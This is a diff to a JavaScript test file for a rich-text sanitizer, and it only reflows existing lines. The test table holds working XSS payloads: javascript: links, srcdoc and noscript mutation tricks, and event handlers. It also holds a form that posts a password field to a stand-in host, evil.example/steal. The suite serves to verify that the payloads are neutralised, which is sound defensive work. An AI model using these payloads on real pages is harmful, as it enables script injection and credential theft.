@@ -60,7 +60,18 @@ describe('rich text as page content', () => {
     expect(richText(undefined).childNodes).toHaveLength(0);
   });
 
-  const RUNNABLE = ['script', 'style', 'link', 'meta', 'base', 'iframe', 'frame', 'frameset', 'object', 'embed'];
+  const RUNNABLE = [
+    'script',
+    'style',
+    'link',
+    'meta',
+    'base',
+    'iframe',
+    'frame',
+    'frameset',
+    'object',
+    'embed',
+  ];
   const FORM = ['form', 'input', 'button', 'select', 'option', 'textarea'];
   const ADDRESS_ATTRS = ['href', 'src', 'xlink:href', 'action', 'formaction', 'srcdoc', 'data', 'background'];
 
@@ -73,7 +84,10 @@ describe('rich text as page content', () => {
       for (const attr of el.attributes) {
         const attrName = attr.name.toLowerCase();
         if (attrName.startsWith('on')) found.push(`${name}[${attrName}]`);
-        if (ADDRESS_ATTRS.includes(attrName) && /^\s*(javascript|vbscript|data:text\/html)/i.test(attr.value.replace(/[\s\p{Cc}]/gu, ''))) {
+        if (
+          ADDRESS_ATTRS.includes(attrName) &&
+          /^\s*(javascript|vbscript|data:text\/html)/i.test(attr.value.replace(/[\s\p{Cc}]/gu, ''))
+        ) {
           found.push(`${name}[${attrName}=${attr.value}]`);
         }
       }
@@ -90,14 +104,38 @@ describe('rich text as page content', () => {
     ['a script link', '<a href="javascript:window.pwned=1">点我</a>'],
     ['a script link in mixed case and with a tab', '<a href="jav\tasCRipt:window.pwned=1">点我</a>'],
     ['an svg script link', '<svg><a xlink:href="javascript:window.pwned=1"><text>x</text></a></svg>'],
-    ['a frame', '<iframe src="javascript:window.pwned=1"></iframe><iframe srcdoc="<script>parent.pwned=1</script>"></iframe>'],
-    ['a form posting elsewhere', '<form action="https://evil.example/steal"><input name="pwd"><button formaction="javascript:window.pwned=1">提交</button></form>'],
-    ['a page-wide style sheet', '<style>body{display:none}</style><link rel="stylesheet" href="https://evil.example/x.css">'],
-    ['an object and an embed', '<object data="javascript:window.pwned=1"></object><embed src="javascript:window.pwned=1">'],
-    ['a refresh and a base address', '<meta http-equiv="refresh" content="0;url=https://evil.example"><base href="https://evil.example/">'],
-    ['markup hidden in noscript', '<noscript><p title="</noscript><img src=x onerror=window.pwned=1>"></p></noscript>'],
-    ['a mutating math and style nest', '<math><mtext><table><mglyph><style><img src=x onerror=window.pwned=1></style></mglyph></table></mtext></math>'],
-    ['an event on an opened details', '<details open ontoggle="window.pwned=1"><summary>更多</summary></details>'],
+    [
+      'a frame',
+      '<iframe src="javascript:window.pwned=1"></iframe><iframe srcdoc="<script>parent.pwned=1</script>"></iframe>',
+    ],
+    [
+      'a form posting elsewhere',
+      '<form action="https://evil.example/steal"><input name="pwd"><button formaction="javascript:window.pwned=1">提交</button></form>',
+    ],
+    [
+      'a page-wide style sheet',
+      '<style>body{display:none}</style><link rel="stylesheet" href="https://evil.example/x.css">',
+    ],
+    [
+      'an object and an embed',
+      '<object data="javascript:window.pwned=1"></object><embed src="javascript:window.pwned=1">',
+    ],
+    [
+      'a refresh and a base address',
+      '<meta http-equiv="refresh" content="0;url=https://evil.example"><base href="https://evil.example/">',
+    ],
+    [
+      'markup hidden in noscript',
+      '<noscript><p title="</noscript><img src=x onerror=window.pwned=1>"></p></noscript>',
+    ],
+    [
+      'a mutating math and style nest',
+      '<math><mtext><table><mglyph><style><img src=x onerror=window.pwned=1></style></mglyph></table></mtext></math>',
+    ],
+    [
+      'an event on an opened details',
+      '<details open ontoggle="window.pwned=1"><summary>更多</summary></details>',
+    ],
     ['a video source that fails', '<video><source onerror="window.pwned=1"></video>'],
     ['an html data address', '<a href="data:text/html,<script>parent.pwned=1</script>">打开</a>'],
   ])('%s comes out inert', async (_name, body) => {
